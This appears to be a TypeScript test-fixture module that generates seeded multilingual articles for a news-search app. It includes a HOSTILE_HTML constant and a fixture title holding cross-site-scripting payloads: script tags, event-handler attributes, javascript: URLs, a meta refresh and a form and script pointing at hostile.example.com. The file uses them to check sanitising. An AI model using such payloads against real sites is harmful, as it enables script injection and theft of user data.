/*
 * Turns a fixed list of 30 plans into articles whose special words can be searched for with known
 * results. Each plan gives a word, a language, an age and a length; from these the code writes
 * seeded prose, slips in a sentence holding the word and fills in the remaining fields. The random
 * source is seeded from the word and the plan's place in the list, and ages count back from the
 * build time, so the same build time gives the same articles.
 */
import { ENGLISH } from './languages/en';
import { FRENCH } from './languages/fr';
import { GERMAN } from './languages/de';
import type { Article } from './model';
import { countWords } from './model';
import { writeProse, type Phrasebook, type Topic } from './phrasebook';
import { hashText, Prng } from './prng';

/** A fixture before the corpus gives it its key and component id. */
export type FixtureArticle = Omit<Article, 'key' | 'componentId'>;

const DAY = 24 * 60 * 60 * 1000;

/**
 * Markup for the article that checks the app's sanitising: each payload, if it ever ran, would set
 * `window.__hostile` or navigate away. It is well-formed XML so the document around it stays readable.
 */
export const HOSTILE_HTML =
  '<div class="SS_Embedded">' +
  '<script>window.__hostile = true;</script>' +
  '<script src="https://hostile.example.com/payload.js"></script>' +
  '<img src="missing-picture.png" alt="chart" onerror="window.__hostile = true" />' +
  '<p onclick="window.__hostile = true" onmouseover="window.__hostile = true">Tap here for the full chart.</p>' +
  '<a href="javascript:window.__hostile=true">Read the full report</a>' +
  '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="window.__hostile = true"><circle r="4" cx="5" cy="5"></circle></svg>' +
  '<iframe src="javascript:parent.__hostile=true" width="10" height="10"></iframe>' +
  '<iframe srcdoc="&lt;script&gt;parent.__hostile=true&lt;/script&gt;" width="10" height="10"></iframe>' +
  '<form action="https://hostile.example.com/collect" method="post">' +
  '<input type="text" name="email" value="" onfocus="window.__hostile = true" autofocus="autofocus" />' +
  '<button type="submit">Subscribe</button></form>' +
  '<details open="open" ontoggle="window.__hostile = true"><summary>More</summary></details>' +
  '<object data="javascript:window.__hostile=true"></object>' +
  '<meta http-equiv="refresh" content="0;url=https://hostile.example.com/" />' +
  '<div style="background-image: url(javascript:window.__hostile=true)" onload="window.__hostile = true">Figures</div>' +
  '</div>';

/**
 * What sets one fixture apart. Fields left out fall back in fixtureArticles: topic "city", type
 * "Newspapers", not business, and a title made from the word and its position.
 */
interface FixturePlan {
  word: string;
  book: Phrasebook;
  daysAgo: number;
  /**
   * Length asked of the prose writer. The article's wordCount is counted afterwards and includes
   * the inserted sentence.
   */
  words: number;
  topic?: Topic;
  type?: Article['publicationType'];
  business?: boolean;
  title?: string;
}

/**
 * Keyed by the phrasebook's code. A plan in a further language needs an entry here first: the
 * Record type does not flag a missing one, and the call would throw.
 */
const SENTENCE: Record<string, (word: string) => string> = {
  en: (word) => `Readers who search the archive for ${word} will find this story among the results.`,
  de: (word) => `Wer im Archiv nach ${word} sucht, findet auch diesen Bericht.`,
  fr: (word) => `Les lecteurs qui cherchent ${word} dans les archives trouveront aussi cet article.`,
};

/**
 * Order matters: the index goes into the seed, the default title and the link, so a plan inserted
 * in the middle changes every fixture after it. Append new ones at the end.
 */
function fixturePlans(): FixturePlan[] {
  const list: FixturePlan[] = [{ word: 'solitaryterm', book: ENGLISH, daysAgo: 20, words: 420, topic: 'city' }];
  // Ages run from 15 to 420 days. Even turns ask for 300 words and odd ones for 650, five on each
  // side of 500, and the first four are the business articles.
  for (let i = 0; i < 10; i++) {
    list.push({
      word: 'tenfoldterm',
      book: ENGLISH,
      daysAgo: 15 + i * 45,
      words: i % 2 === 0 ? 300 : 650,
      topic: i < 4 ? 'business' : 'politics',
      business: i < 4,
    });
  }
  // Ages run from 7 to 607 days, which stays inside the two years that the corpus covers.
  for (let i = 0; i < 11; i++) {
    list.push({ word: 'elevenfoldterm', book: ENGLISH, daysAgo: 7 + i * 60, words: 350, topic: 'culture' });
  }
  list.push({ word: 'moreoverweb', book: ENGLISH, daysAgo: 3, words: 260, topic: 'science', type: 'WebLinks' });
  // The only plan with a title of its own, which must keep the fixture word. The word also decides
  // which article receives HOSTILE_HTML.
  list.push({
    word: 'hostilemarkup',
    book: ENGLISH,
    daysAgo: 5,
    words: 240,
    topic: 'science',
    title: 'Reader alert: <img src=x onerror="window.__hostile=true"> and other hostilemarkup tricks',
  });
  // Two articles per language. Both English ones are over a year old, while German and French have
  // one from the last two weeks and one over a year old, so a date limit changes which languages
  // are found.
  list.push({ word: 'bilingualfixture', book: ENGLISH, daysAgo: 400, words: 380, topic: 'business', business: true });
  list.push({ word: 'bilingualfixture', book: ENGLISH, daysAgo: 520, words: 560, topic: 'politics' });
  list.push({ word: 'bilingualfixture', book: GERMAN, daysAgo: 10, words: 360, topic: 'business', business: true });
  list.push({ word: 'bilingualfixture', book: GERMAN, daysAgo: 430, words: 540, topic: 'city' });
  list.push({ word: 'bilingualfixture', book: FRENCH, daysAgo: 12, words: 380, topic: 'culture' });
  list.push({ word: 'bilingualfixture', book: FRENCH, daysAgo: 460, words: 520, topic: 'politics' });
  return list;
}

/**
 * The articles that tests and demos rely on: each fixture word occurs in exactly the articles listed here
 * (the word lists and the Brown texts never contain them). Dates are relative to `builtAt`.
 */
export function fixtureArticles(builtAt: number): FixtureArticle[] {
  return fixturePlans().map((plan, index) => {
    // One generator serves the prose, then the time of day, then the names. Adding or reordering
    // draws changes everything drawn later.
    const prng = new Prng(hashText(`fixture:${plan.word}:${index}`));
    const topic = plan.topic ?? 'city';
    const paragraphs = writeProse(plan.book, topic, plan.words, prng);
    // The sentence becomes the second paragraph, or the first when the prose has fewer than two: 5
    // paragraphs give 1, a single one gives 0.
    const at = Math.min(1, Math.floor(paragraphs.length / 2));
    paragraphs.splice(at, 0, SENTENCE[plan.book.code](plan.word));
    const type = plan.type ?? 'Newspapers';
    // Up to six hours are taken off on top of the whole days, so a fixture is never younger than
    // its plan says. Ten days before 10 March 09:30 lands between 03:30 and 09:30 on 28 February.
    const publishedAt = new Date(builtAt - plan.daysAgo * DAY - prng.int(0, 6 * 60) * 60 * 1000).toISOString();
    // Uses the index from zero while the default title counts from one: the web item's link ends
    // in "moreoverweb-22", its title in "moreoverweb 23".
    const slug = `${plan.word}-${index}`;
    return {
      title: plan.title ?? `${plan.book.code === 'en' ? 'Archive note' : 'Archiv'}: ${plan.word} ${index + 1}`,
      source: type === 'WebLinks' ? 'Moreover Web Digest' : sourceName(plan.book.code),
      publicationType: type,
      language: plan.book.code,
      publishedAt,
      business: plan.business ?? false,
      wordCount: countWords(paragraphs),
      byline: `${plan.book.bylineWord} ${prng.pick(plan.book.firstNames)} ${prng.pick(plan.book.lastNames)}`,
      section: plan.book.sections[topic],
      paragraphs,
      link: type === 'WebLinks' ? `https://moreover.example.com/${plan.book.code}/fixtures/${slug}` : null,
      rawHtml: plan.word === 'hostilemarkup' ? HOSTILE_HTML : null,
    };
  });
}

/**
 * Languages without an entry get the general name after the ?? operator.
 */
function sourceName(language: string): string {
  return (
    { en: 'The Carrow Herald', de: 'Nordhafener Rundschau', fr: 'Le Courrier de Valmont' }[language] ??
    'Halvane World Service'
  );
}
